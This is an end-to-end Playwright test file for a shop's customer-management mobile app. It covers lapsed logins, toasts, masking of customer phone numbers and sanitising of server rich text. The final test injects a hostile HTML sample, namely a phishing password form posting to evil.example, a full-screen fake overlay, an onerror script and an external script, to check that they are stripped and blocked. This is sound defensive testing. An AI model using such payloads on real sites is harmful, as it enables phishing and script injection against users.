import { afterAll, describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { closeBrowser, DEMO, login, newPhone, openRoute, topPage, type Phone } from './lib'

afterAll(closeBrowser)

const LOGIN = 'pages/frame/login/login'
const LIST = 'pages/business/365/vip/vipList'
const ADD = 'pages/business/365/vip/vipAdd'
const HUB = 'pages/business/365/vip/vipDetail'
const LAPSED = '身份信息已过期，请重新登录'

/** A form row of the top page, by its title. */
const row = (page: Page, title: string) =>
  topPage(page)
    .locator('.van-field', { has: page.locator('.van-field__label', { hasText: title }) })
    .first()

const loginPages = (page: Page) =>
  page.locator(`.oc-page[data-route="${LOGIN}"]:not(.oc-page--leaving)`).count()

/** Records each time a toast comes on screen with its text (the kit reuses one toast). */
async function countToasts(phone: Phone) {
  await phone.page.addInitScript(() => {
    const w = window as unknown as { __toasts: string[] }
    w.__toasts = []
    let shown = ''
    new MutationObserver(() => {
      const el = [...document.querySelectorAll<HTMLElement>('.van-toast')].find(
        (t) => t.style.display !== 'none',
      )
      const now = el?.textContent?.trim() ?? ''
      if (now && now !== shown) w.__toasts.push(now)
      shown = now
    }).observe(document, { childList: true, subtree: true, attributes: true, characterData: true })
  })
  return () => phone.page.evaluate(() => (window as unknown as { __toasts: string[] }).__toasts)
}

const isTop = (page: Page, route: string) =>
  expect.poll(() => topPage(page).getAttribute('data-route')).toBe(route)

describe('a lapsed login', () => {
  it('opens one login page with one toast while the polls go on, and keeps what is typed there', async () => {
    const phone = await newPhone()
    const { page } = phone
    const toasts = await countToasts(phone)
    const polls: string[] = []
    page.on('request', (r) => {
      if (r.url().includes('/carovel-eye/tts/getUserQueue')) polls.push(r.url())
    })
    await login(phone)
    await phone.dev('lapse')
    // The voice poll runs 10 s after the session start: it meets the lapse.
    await page.clock.fastForward(10000)
    await isTop(page, LOGIN)
    await page.getByPlaceholder('请输入密码').fill('typed-before')
    const afterLapse = polls.length
    // Long enough for three more polls and for the 10 s guard to pass twice.
    for (let i = 0; i < 3; i++) {
      await page.clock.fastForward(10000)
      await page.waitForTimeout(200)
    }
    expect(polls.length).toBe(afterLapse)
    expect(await loginPages(page)).toBe(1)
    expect((await toasts()).filter((t) => t === LAPSED)).toHaveLength(1)
    expect(await page.getByPlaceholder('请输入密码').inputValue()).toBe('typed-before')
  }, 60000)

  it('at a customer save: after the new login the form is back with its values and saves', async () => {
    const phone = await newPhone()
    const { page } = phone
    await login(phone)
    await openRoute(phone, ADD)
    await row(page, '客户姓名').locator('input').fill('断线顾客')
    await row(page, '手机号码').locator('input').fill('13655550077')
    // The start's reads (the session's twice) are all answered first: one that reached the
    // server after the lapse would open the login page before the save.
    await page.waitForLoadState('networkidle')
    await phone.dev('lapse')
    await topPage(page).getByTestId('customer-save').click()
    await isTop(page, LOGIN)
    // The phone is remembered from the first login; the password is typed again.
    await topPage(page).getByPlaceholder('请输入密码').fill(DEMO.password)
    await topPage(page).getByRole('button', { name: '登录', exact: true }).click()
    await isTop(page, ADD)
    expect(await row(page, '客户姓名').locator('input').inputValue()).toBe('断线顾客')
    expect(await row(page, '手机号码').locator('input').inputValue()).toBe('13655550077')
    await topPage(page).getByTestId('customer-save').click()
    await page.getByText('添加成功').waitFor()
    const found = await phone.api('eyeCustomer/getList', { page: 1, size: 10, realname: '断线顾客' })
    expect(found.data.data.map((c: { phone: string }) => c.phone)).toEqual(['13655550077'])
  })

  it('on a reload of the customer list leaves the login page on top', async () => {
    const phone = await newPhone()
    const { page } = phone
    await login(phone)
    await openRoute(phone, LIST)
    await phone.dev('lapse')
    await page.reload()
    await page.getByText(LAPSED).waitFor()
    await isTop(page, LOGIN)
    await expect(topPage(page).getByPlaceholder('请输入手机号').isVisible()).resolves.toBe(true)
    expect(await loginPages(page)).toBe(1)
  })
})

describe('toasts', () => {
  it('keep a failure toast on screen a second after its loading mask came down', async () => {
    const phone = await newPhone()
    const { page } = phone
    await login(phone)
    await openRoute(phone, ADD)
    await row(page, '客户姓名').locator('input').fill('没有网络')
    await row(page, '手机号码').locator('input').fill('13655550078')
    await page.route('**/carovel-eye/eyeCustomer/addRow', (r) => r.abort('internetdisconnected'))
    await topPage(page).getByTestId('customer-save').click()
    await page.getByText('服务器连接失败').waitFor()
    await page.locator('.oc-loading').waitFor({ state: 'hidden' })
    await page.waitForTimeout(1000)
    await expect(page.getByText('服务器连接失败').isVisible()).resolves.toBe(true)
    // The form is kept for another try.
    expect(await row(page, '客户姓名').locator('input').inputValue()).toBe('没有网络')
  })
})

describe('the address bar', () => {
  it('shows no customer data for a user without the phone right, and a reload keeps the page', async () => {
    const phone = await newPhone()
    const { page } = phone
    await login(phone, DEMO.clerk)
    await openRoute(phone, LIST)
    await topPage(page).getByTestId('customer-search').fill('王可欣')
    const card = topPage(page).getByTestId('customer-card')
    await expect.poll(() => card.count()).toBe(1)
    await card.click()
    await isTop(page, HUB)
    const hub = topPage(page)
    await expect.poll(() => hub.getByTestId('hub-name').textContent()).toContain('王可欣')
    // The whole number as the server keeps it: the shop assistant is handed it masked.
    const { tables } = await phone.dev('state')
    const full = tables.eyeCustomer.find((c: { frameUser: { realname: string } }) => c.frameUser.realname === '王可欣')
      .frameUser.phone
    expect(await hub.getByTestId('hub-phone').textContent()).not.toContain(full)
    await expect.poll(() => page.url()).toMatch(new RegExp(`#/${HUB}$`))
    // The follow-up form gets the customer (phone included) in its query: not in the address.
    await hub.getByRole('button', { name: '随访跟进' }).click()
    await isTop(page, 'pages/business/365/vip/contactAdd')
    await expect.poll(() => page.url()).toMatch(/#\/pages\/business\/365\/vip\/contactAdd$/)
    expect(decodeURIComponent(page.url())).not.toContain(full)
    expect(decodeURIComponent(page.url())).not.toContain('王可欣')
    await page.reload()
    await isTop(page, 'pages/business/365/vip/contactAdd')
    await expect.poll(() => topPage(page).getByTestId('contact-customer').textContent()).toContain('王可欣')
  })
})

describe('server rich text', () => {
  it('draws no form and no cover, and the page allows no script from elsewhere', async () => {
    const phone = await newPhone()
    const { page } = phone
    const hostile =
      '<p>用户协议</p><div style="position:fixed;inset:0;z-index:99999;background:#fff" class="van-overlay" data-testid="cover">系统升级</div>' +
      '<form action="https://evil.example/steal"><input name="pwd" type="password" placeholder="请重新输入密码"><button>登录</button></form>' +
      '<img src="x" onerror="window.__pwned=1"><img src="http://tracker.example/p.gif">'
    await page.route('**/carovel-eye/agreement/getByType', (r) =>
      r.fulfill({ json: { code: 0, msg: '', data: { type: 'userRegistAgreement', contentHtml: hostile } } }),
    )
    await login(phone)
    await openRoute(phone, 'pages/frame/agreement/serviceAgreement/serviceAgreement')
    const body = topPage(page).getByTestId('agreement')
    await body.getByText('用户协议').waitFor()
    expect(await body.locator('form, input, button').count()).toBe(0)
    const cover = body.getByTestId('cover')
    await expect(cover.evaluate((el) => getComputedStyle(el).position)).resolves.toBe('static')
    // What lies under the middle of the screen is not the injected cover.
    const middle = await page.evaluate(
      () => document.elementFromPoint(innerWidth / 2, innerHeight / 2)?.textContent,
    )
    expect(middle).not.toBe('系统升级')
    expect(await body.locator('img[src^="http:"]').count()).toBe(0)
    expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined()

    const blocked = await page.evaluate(
      () =>
        new Promise<string>((resolve) => {
          document.addEventListener('securitypolicyviolation', (e) => resolve(e.violatedDirective), {
            once: true,
          })
          const s = document.createElement('script')
          s.src = 'https://evil.example/x.js'
          document.head.appendChild(s)
          setTimeout(() => resolve('none'), 2000)
        }),
    )
    expect(blocked).toMatch(/^script-src/)
  })
})
